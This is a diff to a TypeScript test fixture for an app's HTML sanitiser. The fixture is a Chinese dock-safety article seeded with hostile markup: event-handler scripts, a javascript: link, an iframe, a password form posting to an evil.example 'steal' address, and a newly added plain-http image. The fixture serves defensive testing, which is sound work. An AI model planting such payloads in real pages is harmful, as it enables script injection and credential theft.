@@ -175,7 +175,7 @@ const GATES: [string, string][] = [
 /**
  * An article as a careless editor might paste it: beside the text it holds a script, event
  * handlers, a "javascript:" link, a frame, a style sheet and a form, which the app must not run
- * or show. Each of them would set `window.__hostile` if it ran. "{{origin}}" becomes the
+ * or show, and a plain-http picture of another site, which no release build may load. Each of them would set `window.__hostile` if it ran. "{{origin}}" becomes the
  * service's address.
  */
 export const HOSTILE_ARTICLE_TITLE = '码头装卸作业安全须知';
@@ -185,6 +185,7 @@ const HOSTILE_ARTICLE = `<h3>作业前检查</h3>
 <style>p { display: none !important; }</style>
 <img src="{{origin}}/images/cover-safe.png" alt="码头装卸作业现场" onerror="window.__hostile='onerror'" onload="window.__hostile='onload'">
 <ul><li>严禁超载、偏载</li><li>夜间作业须保证照明</li></ul>
+<img src="http://pictures.example/waterway.png" alt="航道示意图">
 <p><a href="javascript:window.__hostile='link'">点击查看装卸作业规程全文</a></p>
 <iframe src="https://evil.example/frame" title="广告"></iframe>
 <form action="https://evil.example/steal"><input name="password" placeholder="请输入密码"><button>提交</button></form>
